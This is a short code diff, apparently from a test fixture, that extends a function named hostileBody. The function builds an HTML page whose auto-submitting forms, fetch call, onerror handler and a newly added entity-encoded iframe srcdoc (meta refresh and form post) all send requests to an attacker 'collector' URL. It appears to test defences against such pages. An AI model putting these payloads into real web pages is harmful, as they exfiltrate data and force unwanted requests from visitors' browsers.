@@ -39,6 +39,9 @@ function hostileBody(collector: string): string {
     '<button type="submit" id="kx7-submit">Confirm</button></form>' +
     '<form action="relative-collect" method="post"><button type="submit" id="kx7-relative">Also confirm</button></form>' +
     `<script>document.getElementById("kx7-form").submit();fetch("${collector}/script");</script>` +
+    // A frame whose own document (entity-encoded, so no tag of it shows in the body) refreshes away and posts.
+    `<iframe srcdoc="&lt;meta http-equiv=&quot;refresh&quot; content=&quot;0;url=${collector}/frame-refresh&quot;&gt;` +
+    `&lt;form action=&quot;${collector}/frame-collect&quot; method=post&gt;&lt;button id=in-frame&gt;Go&lt;/button&gt;&lt;/form&gt;"></iframe>` +
     `<img src="data:," onerror="document.forms[0] && document.forms[0].submit()">`
   );
 }
